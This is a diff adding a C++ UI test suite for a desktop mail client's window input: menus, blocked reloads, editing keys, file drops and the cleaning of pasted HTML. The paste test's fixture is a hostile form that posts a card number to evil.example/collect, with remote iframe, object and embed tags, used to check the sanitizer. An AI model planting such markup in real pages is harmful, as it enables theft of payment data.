@@ -1,0 +1,493 @@
+// What the user does with the keyboard, the mouse, the clipboard and drags
+// from other programs, in the real window against the rig: the engine's own
+// menus, keys and drops never navigate or reload the page, the desktop's
+// editing keys work in every field, one key press acts once, files dropped
+// onto compose are attached, and HTML pasted or dropped into the editor is
+// cleaned as the reader cleans mail.
+#include <gtest/gtest.h>
+#include <unistd.h>
+
+#include <filesystem>
+#include <fstream>
+#include <set>
+#include <sstream>
+#include <string>
+#include <thread>
+#include <utility>
+#include <vector>
+
+#include "rig.hpp"
+#include "views.hpp"
+
+namespace {
+
+using corvelline::Json;
+using pagetest::message;
+using pagetest::unfolded;
+using namespace std::chrono_literals;
+
+using Point = std::pair<int, int>;
+
+class WindowInput : public pagetest::ViewTest {
+ protected:
+  void open_row(const std::string& subject) {
+    session_->run(R"JS(
+      Array.from(document.querySelectorAll('#messages li'))
+        .find((li) => li.querySelector('.subj')?.textContent === arguments[0]).click();
+    )JS",
+                  {subject});
+    until("return state.open && document.getElementById('r-subject').textContent === arguments[0] && "
+          "document.getElementById('r-body').contentDocument.readyState === 'complete'",
+          {subject});
+  }
+
+  // The centre of the element on the screen (the window sits at the
+  // screen's corner, without a frame); `inside` is a selector in the
+  // document of the frame `selector`.
+  Point at(const std::string& selector, const std::string& inside = "") {
+    Json p = session_->run(R"JS(
+      const [selector, inside] = arguments;
+      let e = document.querySelector(selector);
+      let left = 0, top = 0;
+      if (inside) {
+        const frame = e.getBoundingClientRect();
+        left = frame.left + e.clientLeft;
+        top = frame.top + e.clientTop;
+        e = e.contentDocument.querySelector(inside);
+      }
+      const box = e.getBoundingClientRect();
+      return [Math.round(left + box.left + box.width / 2), Math.round(top + box.top + box.height / 2)];
+    )JS",
+                           {selector, inside});
+    return {p[0].get<int>(), p[1].get<int>()};
+  }
+  void x_click(Point p, int button = 1) { pagetest::x_click(engine_->display(), p.first, p.second, button); }
+  void x_keys(const std::vector<std::string>& keys) { pagetest::x_keys(engine_->display(), keys); }
+  // Types lower-case letters, key by key.
+  void x_type(const std::string& letters) {
+    for (char c : letters) x_key(std::string(1, c));
+  }
+
+  // The context menus the window has shown so far, one line each with the
+  // nicknames of its entries (the test shell writes them down).
+  std::vector<std::string> menus() {
+    std::ifstream f(engine_->home() + "/data/menu-log");
+    std::vector<std::string> lines;
+    for (std::string line; std::getline(f, line);) lines.push_back(line);
+    return lines;
+  }
+  // Waits for the next menu and closes it.
+  std::string next_menu() {
+    size_t before = menus().size();
+    auto end = std::chrono::steady_clock::now() + 10s;
+    while (menus().size() == before && std::chrono::steady_clock::now() < end) std::this_thread::sleep_for(50ms);
+    auto all = menus();
+    if (all.size() == before) {
+      ADD_FAILURE() << "no menu";
+      return "";
+    }
+    return all.back();
+  }
+
+  // Another program drags `what` ({"files", path...}, {"links", uri...} or
+  // {"html", html, text}) to the point and lets go there.
+  std::string drag(Point to, const std::vector<std::string>& what) {
+    std::vector<std::string> args{"drag", std::to_string(to.first), std::to_string(to.second)};
+    args.insert(args.end(), what.begin(), what.end());
+    pagetest::OtherProgram program(engine_->display(), args);
+    return program.line();
+  }
+
+  Json editor_text() { return session_->run("return document.getElementById('editor').contentDocument.body.textContent"); }
+  Json attached() {
+    return session_->run(
+        "return Array.from(document.querySelectorAll('#compose-files li'), (li) => li.textContent.replace(/✕$/, ''))");
+  }
+  // Marks the document, to tell later whether it is still the same one.
+  void mark_page() { session_->run("window.stillHere = true"); }
+  bool same_page() {
+    try {
+      return session_->run("return window.stillHere === true && location.href === 'corvelline://app/index.html'") ==
+             true;
+    } catch (const std::exception&) {
+      return false;  // between documents
+    }
+  }
+};
+
+const std::set<std::string> kEditing = {"cut", "copy", "custom:paste", "paste-as-plain-text", "delete", "select-all",
+                                        "insert-emoji", "unicode", "input-methods", "spelling-guess",
+                                        "no-guesses-found", "ignore-spelling", "learn-spelling", "ignore-grammar", "-"};
+
+std::vector<std::string> words(const std::string& line) {
+  std::istringstream in(line);
+  std::vector<std::string> out;
+  for (std::string w; in >> w;) out.push_back(w);
+  return out;
+}
+
+// A right click shows a menu only where something can be edited (or
+// copied), and then only with editing entries: nothing there goes back,
+// forward, stops or reloads. Choosing from the engine's old menu does
+// nothing to a draft.
+TEST_F(WindowInput, ContextMenusHoldOnlyEditing) {
+  rig::User u = rig::new_user();
+  rig::append(u, "INBOX",
+              message("Bob <bob@example.net>", "Hello", "Tue, 02 Jan 2024 10:00:00 +0000", "text/html",
+                      "<p>Some text in the message.</p><p><a href=\"https://example.com/\">a link</a></p>"
+                      "<img width=\"40\" height=\"40\" src=\"data:image/gif;base64,"
+                      "R0lGODlhAQABAIAAAAAAAP///yH5BAEAAAAALAAAAAABAAEAAAIBRAA7\">"));
+  open_inbox(u, 1);
+  mark_page();
+  open_row("Hello");
+
+  // No menu where nothing can be edited: the list's title, the message's
+  // text, its link, its picture. The next menu, the search field's, is the
+  // first one shown.
+  x_click(at("#list-title"), 3);
+  for (const char* inside : {"p", "a", "img"}) x_click(at("#r-body", inside), 3);
+  x_click(at("#search"), 3);
+  std::string line = next_menu();
+  x_key("Escape");
+  EXPECT_EQ(menus().size(), 1u) << line;
+  for (const auto& w : words(line)) EXPECT_TRUE(kEditing.count(w)) << line;
+  EXPECT_EQ(line.rfind("cut copy custom:paste", 0), 0u) << line;
+
+  // Selected text of the message can be copied.
+  session_->run(R"JS(
+    const doc = document.getElementById('r-body').contentDocument;
+    doc.getSelection().selectAllChildren(doc.querySelector('p'));
+  )JS");
+  x_click(at("#r-body", "p"), 3);
+  EXPECT_EQ(next_menu(), "copy");
+  x_key("Escape");
+
+  // A draft, and a right click beside the editor, where the engine's menu
+  // offered Back, Forward, Stop and Reload: Up and Enter chose Reload.
+  open_compose();
+  click("#editor");
+  until("return document.activeElement.id === 'editor'");
+  x_type("draft");
+  until("return document.getElementById('editor').contentDocument.body.textContent === 'draft'");
+  size_t shown = menus().size();
+  x_click(at("#compose-form .editor-bar .grow"), 3);
+  std::this_thread::sleep_for(500ms);
+  x_key("Up");
+  x_key("Return");
+  std::this_thread::sleep_for(1s);
+  ASSERT_TRUE(same_page());
+  EXPECT_EQ(menus().size(), shown);
+  EXPECT_EQ(session_->run("return document.getElementById('compose-dlg').open"), true);
+  EXPECT_EQ(editor_text(), "draft");
+
+  // The editor's menu edits.
+  x_click(at("#editor"), 3);
+  line = next_menu();
+  x_key("Escape");
+  for (const auto& w : words(line)) EXPECT_TRUE(kEditing.count(w)) << line;
+  EXPECT_NE(line.find("custom:paste paste-as-plain-text"), std::string::npos) << line;
+}
+
+// Whatever asks the engine to reload the page or show another document in
+// its place, by script, key, mouse button or a dropped link, the page stays
+// with what it holds.
+TEST_F(WindowInput, NothingReloadsOrLeavesThePage) {
+  rig::User u = rig::new_user();
+  rig::append(u, "INBOX",
+              message("Bob <bob@example.net>", "Hello", "Tue, 02 Jan 2024 10:00:00 +0000", "text/html", "<p>Hi</p>"));
+  open_inbox(u, 1);
+  mark_page();
+  open_row("Hello");
+
+  for (const char* script :
+       {"location.reload()", "history.go(0)", "location.href = 'corvelline://app/logo.svg'",
+        "location.replace('corvelline://app/index.html?again')",
+        "const f = document.createElement('form'); f.method = 'post'; f.action = 'corvelline://app/index.html';"
+        "document.body.appendChild(f); f.submit();"}) {
+    SCOPED_TRACE(script);
+    session_->run(script);
+    std::this_thread::sleep_for(1s);
+    EXPECT_TRUE(same_page());
+  }
+
+  // Keys and buttons that browsers bind to reloading and going back, in
+  // the page and in the message.
+  for (Point p : {at("#list-title"), at("#r-body")}) {
+    x_click(p);
+    for (const std::vector<std::string>& keys :
+         std::vector<std::vector<std::string>>{{"F5"}, {"Control_L", "r"}, {"Control_L", "Shift_L", "r"},
+                                               {"Alt_L", "Left"}, {"BackSpace"}, {"XF86Back"}, {"XF86Reload"}})
+      x_keys(keys);
+    x_click(p, 8);
+    x_click(p, 9);
+    std::this_thread::sleep_for(1s);
+    EXPECT_TRUE(same_page());
+  }
+
+  // Links dragged in from another program: to the web, and to an address
+  // of the page's own.
+  EXPECT_EQ(drag(at("#list-title"), {"links", "corvelline://app/logo.svg"}), "refused");
+  EXPECT_EQ(drag(at("#r-body"), {"links", "https://example.com/"}), "refused");
+  std::this_thread::sleep_for(1s);
+  EXPECT_TRUE(same_page());
+}
+
+// Undo, redo, cut, copy, paste and select all, from the keyboard, in the
+// editor and in the page's text fields.
+TEST_F(WindowInput, EditingKeysWorkInEveryField) {
+  rig::User u = rig::new_user();
+  open_inbox(u, 0);
+  open_compose();
+  struct Field {
+    std::string click;  // what the user clicks to type there
+    std::string value;  // JS: what it holds
+  };
+  const Field fields[] = {
+      {"#editor", "return document.getElementById('editor').contentDocument.body.textContent"},
+      {"#compose-form [name=to]", "return document.querySelector('#compose-form [name=to]').value"},
+      {"#compose-form [name=subject]", "return document.querySelector('#compose-form [name=subject]').value"},
+  };
+  auto check = [&](const Field& f) {
+    SCOPED_TRACE(f.click);
+    click(f.click);
+    const auto holds = [&](const std::string& text) {
+      until(f.value + " === arguments[0]", {text});
+      std::this_thread::sleep_for(200ms);
+      EXPECT_EQ(session_->run(f.value), text);
+    };
+    x_type("abc");
+    holds("abc");
+    x_keys({"Control_L", "z"});
+    holds("");
+    x_keys({"Control_L", "Shift_L", "z"});
+    holds("abc");
+    x_keys({"Control_L", "z"});
+    holds("");
+    x_keys({"Control_L", "y"});
+    holds("abc");
+    x_keys({"Control_L", "a"});
+    x_keys({"Control_L", "x"});
+    holds("");
+    x_keys({"Control_L", "v"});
+    holds("abc");
+    x_keys({"Control_L", "a"});
+    x_keys({"Control_L", "c"});
+    x_key("End");
+    // A paste from the keyboard is read from the clipboard and, in the
+    // editor, cleaned before it goes in: keys pressed a moment before may
+    // come after it.
+    std::this_thread::sleep_for(300ms);
+    x_keys({"Shift_L", "Insert"});
+    holds("abcabc");
+    x_keys({"Control_L", "z"});
+    holds("abc");
+  };
+  for (const Field& f : fields) check(f);
+  click("#compose-cancel");
+  check({"#search", "return document.getElementById('search').value"});
+
+  // Where nothing is edited, they change nothing.
+  click("#list-title");
+  x_keys({"Control_L", "z"});
+  x_keys({"Control_L", "y"});
+  x_keys({"Control_L", "z"});
+  std::this_thread::sleep_for(700ms);
+  EXPECT_EQ(session_->run("return document.getElementById('search').value"), "abc");
+}
+
+// One press of a key acts once, wherever the focus is: Delete with "Ask
+// before deleting" only asks, from the message's text as from the rest of
+// the reader, also when the key is held down; the second press deletes.
+// Escape in compose reaches the page once.
+TEST_F(WindowInput, OneKeyPressActsOnce) {
+  rig::User u = rig::new_user();
+  for (const char* subject : {"First", "Second"})
+    rig::append(u, "INBOX",
+                message("Bob <bob@example.net>", subject, "Tue, 02 Jan 2024 10:00:00 +0000", "text/html",
+                        "<p>Click on this text.</p>"));
+  open_inbox(u, 2);
+  session_->run(R"JS(
+    prefs.confirmDelete = 'yes';
+    window.deletes = 0;
+    const counted = invoke;
+    invoke = (cmd, args) => {
+      if (cmd === 'delete_message') deletes += 1;
+      return counted(cmd, args);
+    };
+  )JS");
+  const auto asks_only = [&](const std::string& subject) {
+    until("return document.getElementById('toast').textContent === 'Press Delete again to confirm'");
+    std::this_thread::sleep_for(700ms);
+    EXPECT_EQ(session_->run("return deletes"), 0);
+    EXPECT_EQ(session_->run("return document.getElementById('r-subject').textContent"), subject);
+  };
+  struct Case {
+    std::string name;
+    std::string focus;  // clicked before the key
+    bool held;
+  };
+  const Case cases[] = {
+      {"in the message's text", "#r-body", false},
+      {"held in the message's text", "#r-body", true},
+      {"held on the subject", "#r-subject", true},
+  };
+  for (const Case& c : cases) {
+    SCOPED_TRACE(c.name);
+    open_row("First");
+    session_->run("document.getElementById('toast').textContent = ''");
+    click(c.focus);
+    if (c.held)
+      pagetest::x_key_held(engine_->display(), "Delete", 1500);
+    else
+      x_key("Delete");
+    asks_only("First");
+    session_->run("document.getElementById('back-btn').click(); armedUid = null;");
+  }
+  open_row("First");
+  click("#r-body");
+  x_key("Delete");
+  asks_only("First");
+  x_key("Delete");
+  until("return deletes === 1 && document.querySelectorAll('#messages li:not(.placeholder)').length === 1");
+
+  // Escape in a field of compose reaches the page once, as the key itself;
+  // in the editor once, from the window.
+  session_->run(R"JS(
+    window.keys = [];
+    document.addEventListener('keydown', (e) => keys.push('key ' + e.key), true);
+    document.addEventListener('corvelline-key', (e) => keys.push('window ' + e.detail));
+  )JS");
+  open_compose();
+  click("#compose-form [name=to]");
+  x_key("Escape");
+  std::this_thread::sleep_for(700ms);
+  EXPECT_EQ(session_->run("return keys"), Json({"key Escape"}));
+  if (!session_->run("return document.getElementById('compose-dlg').open").get<bool>()) click("#compose-btn");
+  editor_html();
+  session_->run("keys = []");
+  click("#editor");
+  until("return document.activeElement.id === 'editor'");
+  x_key("Escape");
+  std::this_thread::sleep_for(700ms);
+  EXPECT_EQ(session_->run("return keys"), Json({"window Escape"}));
+}
+
+// Files from a file manager dropped onto the compose dialog are attached,
+// under the attach control's limit, and never become a link or text;
+// dropped anywhere else they change nothing.
+TEST_F(WindowInput, FilesDroppedOntoComposeAreAttached) {
+  rig::User u = rig::new_user();
+  rig::append(u, "INBOX",
+              message("Bob <bob@example.net>", "Hello", "Tue, 02 Jan 2024 10:00:00 +0000", "text/html", "<p>Hi</p>"));
+  const std::string notes = home_ + "/notes.txt";
+  std::ofstream(notes) << "some notes\n";
+  const std::string big = home_ + "/big.bin";
+  std::ofstream(big).close();
+  std::filesystem::resize_file(big, 26214401);
+  open_inbox(u, 1);
+  mark_page();
+
+  // Outside compose: on the list, and on the open message.
+  drag(at("#list-title"), {"files", notes});
+  open_row("Hello");
+  drag(at("#r-body"), {"files", notes});
+  std::this_thread::sleep_for(500ms);
+  EXPECT_TRUE(same_page());
+  EXPECT_EQ(session_->run("return [document.getElementById('compose-dlg').open, "
+                          "document.getElementById('r-body').contentDocument.body.textContent.trim()]"),
+            Json({false, "Hi"}));
+  // The page's own drags go on as before: a message dragged onto a folder
+  // moves there.
+  Point row = at("#messages li"), archive = at("#accounts .folder[title=Archive]");
+  pagetest::x_drag(engine_->display(), row.first, row.second, archive.first, archive.second);
+  until("return document.querySelector('#messages li.placeholder')?.textContent === 'No messages'");
+  EXPECT_EQ(rig::messages(u, "Archive").size(), 1u);
+
+  open_compose();
+  fill_compose({{"to", "dave@example.com"}, {"subject", "Files"}});
+  EXPECT_EQ(drag(at("#editor"), {"files", notes}), "dropped");
+  until("return document.querySelectorAll('#compose-files li').length === 1");
+  EXPECT_EQ(drag(at("#compose-form [name=to]"), {"files", notes}), "dropped");
+  until("return document.querySelectorAll('#compose-files li').length === 2");
+  drag(at("#compose-form [name=subject]"), {"files", big});
+  until("return document.getElementById('toast').textContent === 'big.bin is over 25 MB'");
+  EXPECT_EQ(attached(), Json({"📎 notes.txt (1 KB)", "📎 notes.txt (1 KB)"}));
+  EXPECT_EQ(session_->run("return document.querySelector('#compose-form [name=to]').value"), "dave@example.com");
+  std::string html = editor_html();
+  EXPECT_EQ(html.find("file:"), std::string::npos) << html;
+  EXPECT_EQ(html.find("notes"), std::string::npos) << html;
+
+  click("#send-btn");
+  until("return !document.getElementById('compose-dlg').open");
+  auto got = rig::wait_deliveries(u.name, 1);
+  ASSERT_EQ(got.size(), 1u);
+  EXPECT_EQ(got[0].data.find("file:"), std::string::npos);
+  size_t files = 0;
+  for (size_t at = 0; (at = got[0].data.find("filename=\"notes.txt\"", at)) != std::string::npos; ++at) ++files;
+  EXPECT_EQ(files, 2u) << got[0].data;
+  EXPECT_TRUE(same_page());
+}
+
+// HTML pasted into the editor (the keys, the context menu, the middle
+// button) or dropped into it is cleaned on the way in, as the reader cleans
+// mail: forms and their fields, frames, objects, embeds and videos from
+// remote servers never reach the editor or the message sent. Elsewhere the
+// clipboard pastes as usual.
+TEST_F(WindowInput, PastedAndDroppedHtmlIsCleaned) {
+  rig::User u = rig::new_user();
+  open_inbox(u, 0);
+  const std::string web =
+      "<form action=\"https://evil.example/collect\" method=\"post\"><input name=\"card\" value=\"1234\">"
+      "<button>Pay</button></form><iframe src=\"https://evil.example/frame\"></iframe>"
+      "<object data=\"https://evil.example/object\"></object><embed src=\"https://evil.example/embed\">"
+      "<video src=\"https://evil.example/video.mp4\"></video>"
+      "<p><b>Kept bold</b> and <a href=\"https://example.com/page\">a link</a></p>";
+  pagetest::OtherProgram clipboard(engine_->display(), {"clipboard", web, "dave@example.com"});
+  ASSERT_EQ(clipboard.line(), "ready");
+
+  open_compose();
+  // Plain text where the focus is in a field.
+  click("#compose-form [name=to]");
+  x_keys({"Control_L", "v"});
+  until("return document.querySelector('#compose-form [name=to]').value === 'dave@example.com'");
+
+  const auto pasted = [&](size_t n) {
+    until("return (document.getElementById('editor').contentDocument.body.innerHTML.match(/Kept bold/g) || [])"
+          ".length === arguments[0]",
+          {n});
+  };
+  click("#editor");
+  x_keys({"Control_L", "v"});
+  pasted(1);
+  x_keys({"Shift_L", "Insert"});
+  pasted(2);
+  x_click(at("#editor"), 2);
+  pasted(3);
+  // The menu's first entry that can be chosen without a selection: Paste.
+  x_click(at("#editor"), 3);
+  EXPECT_NE(next_menu().find("custom:paste"), std::string::npos);
+  x_key("Down");
+  x_key("Return");
+  pasted(4);
+  EXPECT_EQ(drag(at("#editor"), {"html", web, "Kept bold and a link"}), "dropped");
+  pasted(5);
+
+  std::string html = editor_html();
+  for (const char* gone : {"<form", "<input", "1234", "<button", "<iframe", "<object", "<embed", "<video", "evil"})
+    EXPECT_EQ(html.find(gone), std::string::npos) << gone << " in " << html;
+  EXPECT_NE(html.find("<b"), std::string::npos) << html;
+  EXPECT_NE(html.find("href=\"https://example.com/page\""), std::string::npos) << html;
+
+  click("#compose-form [name=subject]");
+  x_type("pasted");
+  click("#send-btn");
+  until("return !document.getElementById('compose-dlg').open");
+  auto got = rig::wait_deliveries(u.name, 1);
+  ASSERT_EQ(got.size(), 1u);
+  const std::string sent = unfolded(got[0].data);
+  for (const char* gone : {"<form", "<input", "<iframe", "<object", "<embed", "<video", "evil"})
+    EXPECT_EQ(sent.find(gone), std::string::npos) << gone << " in " << sent;
+  EXPECT_NE(sent.find("Kept bold"), std::string::npos) << sent;
+}
+
+}  // namespace
